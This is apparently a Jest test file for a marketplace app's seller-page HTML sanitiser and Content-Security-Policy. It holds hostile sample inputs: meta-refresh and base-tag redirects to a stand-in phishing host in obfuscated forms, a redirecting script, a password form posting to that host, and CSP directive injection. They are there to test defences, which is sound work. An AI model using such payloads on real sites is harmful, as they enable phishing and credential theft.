/**
 * @jest-environment jsdom
 */
// The documents are read back with the test environment's HTML parser, as a browser reads them.
import { APP } from '../../../app/config/app';
import { sellerDocument, sellerPolicy, withoutNavigation } from '../sellerPage';

const PHISH = 'http://phish.example/login';

const parse = (html: string) => new DOMParser().parseFromString(html, 'text/html');

/** The policy the document declares, directive by directive. */
function policyOf(doc: Document): Record<string, string[]> {
  const metas = [...doc.querySelectorAll('meta')].filter(
    (meta) => meta.httpEquiv.toLowerCase() === 'content-security-policy',
  );
  expect(metas).toHaveLength(1);
  return Object.fromEntries(
    metas[0].content.split(';').map((part) => {
      const [name, ...sources] = part.trim().split(/\s+/);
      return [name, sources];
    }),
  );
}

describe('a seller page', () => {
  // Hostile texts a seller could write, each ending on the text that must still be shown.
  it.each([
    ['a refresh to another site', `<meta http-equiv="refresh" content="0;url=${PHISH}">`],
    ['a refresh written in capitals, unquoted', `<META HTTP-EQUIV=Refresh CONTENT="4;URL=${PHISH}">`],
    [
      'a refresh spelt with a character reference',
      `<meta http-equiv="&#114;efresh" content="0;url=${PHISH}">`,
    ],
    ['a refresh with slashes for blanks', `<meta/http-equiv="refresh"/content="0;url=${PHISH}">`],
    ['a refresh whose value holds a ">"', `<meta content="0;url=${PHISH}?a=>" http-equiv="refresh">`],
    ['a refresh rebuilt by removing another', `<me<meta>ta http-equiv="refresh" content="0;url=${PHISH}">`],
    ['a base address', `<base href="${PHISH}/">`],
    ['a base address on its own lines', `<base\nhref=${PHISH}/\n>`],
    ['a base address rebuilt by removing another', `<ba<base>se href="${PHISH}/">`],
    ['a base address inside a drawing', `<svg><base href="${PHISH}/"></svg>`],
  ])('%s leaves no refresh and no base address of its own', (_case, hostile) => {
    const doc = parse(sellerDocument({ body: `${hostile}<p>本店介绍</p>` }));
    const metas = [...doc.querySelectorAll('meta')].map((meta) => meta.httpEquiv.toLowerCase());
    expect(metas).toEqual(['', 'content-security-policy']);
    expect(doc.querySelectorAll('base')).toHaveLength(0);
    expect(doc.body.textContent).toContain('本店介绍');
    expect(doc.body.innerHTML).not.toMatch(/<(meta|base)\b/i);
  });

  it('keeps what only looks like those elements, and an unfinished tag goes', () => {
    expect(withoutNavigation('<p>metal 金属</p><basefont size="3"><metadata>x</metadata>')).toBe(
      '<p>metal 金属</p><basefont size="3"><metadata>x</metadata>',
    );
    expect(withoutNavigation(`<p>a</p><base href="${PHISH}"`)).toBe('<p>a</p>');
  });

  it('lets nothing of the seller run, load or be sent but pictures of the image host', () => {
    const doc = parse(
      sellerDocument({
        body:
          `<script>location.href="${PHISH}"</script>` +
          `<form action="${PHISH}"><input name="pwd"><button>登录</button></form>` +
          `<img src="http://elsewhere.example/a.png"><img src="${APP.IMG_URL}desc/1-1.png">`,
      }),
    );
    expect(policyOf(doc)).toEqual({
      'default-src': ["'none'"],
      'img-src': [APP.IMG_URL, 'data:'],
      'media-src': [APP.IMG_URL],
      'style-src': ["'unsafe-inline'"],
      'base-uri': ["'none'"],
      'form-action': ["'none'"],
      'script-src': ["'none'"],
    });
    // The policy comes before anything that could load or run.
    expect(doc.head.firstElementChild?.outerHTML).toBe('<meta charset="utf-8">');
    expect(doc.head.children[1].getAttribute('http-equiv')).toBe('Content-Security-Policy');
  });

  it("runs only the app's scripts: in the head, before the seller's text, under the nonce", () => {
    const doc = parse(
      sellerDocument(
        {
          body: '<script nonce="guess">steal()</script><p>说明</p><script src="http://phish.example/x.js"',
          head: '<style>img{width:100%}</style>',
        },
        { scripts: ['measure()', 'bridge()'], nonce: 'n0nce' },
      ),
    );
    expect(policyOf(doc)['script-src']).toEqual(["'nonce-n0nce'"]);
    const own = [...doc.head.querySelectorAll('script')];
    expect(own.map((script) => [script.getAttribute('nonce'), script.text])).toEqual([
      ['n0nce', 'measure()'],
      ['n0nce', 'bridge()'],
    ]);
    expect(doc.head.querySelector('style')?.textContent).toBe('img{width:100%}');
    // The seller's scripts carry no valid nonce: the unfinished tag at the end closes on the
    // document's own end tags, with none of the app's attributes to take.
    const sellers = [...doc.body.querySelectorAll('script')];
    expect(sellers.map((script) => script.getAttribute('nonce'))).toEqual(['guess', null]);
  });

  it('does not let a script close its element early', () => {
    const doc = parse(
      sellerDocument({ body: '' }, { scripts: ['var s = "</script><img src=x>";'], nonce: 'n' }),
    );
    expect(doc.head.querySelectorAll('script')).toHaveLength(1);
    expect(doc.querySelectorAll('img')).toHaveLength(0);
  });

  it('makes links open nothing where asked, and refuses app scripts without a nonce', () => {
    const inert = parse(
      sellerDocument({ body: '<a href="http://elsewhere.example/">官网</a>' }, { inertLinks: true }),
    );
    expect(inert.querySelector('base')?.outerHTML).toBe('<base target="_blank">');
    expect(() => sellerDocument({ body: '' }, { scripts: ['x()'] })).toThrow();
  });

  it('keeps what could end a directive out of the image source', () => {
    expect(sellerPolicy("http://img.example/; script-src 'unsafe-inline'")).toContain(
      'img-src http://img.example/script-srcunsafe-inline data:',
    );
  });
});
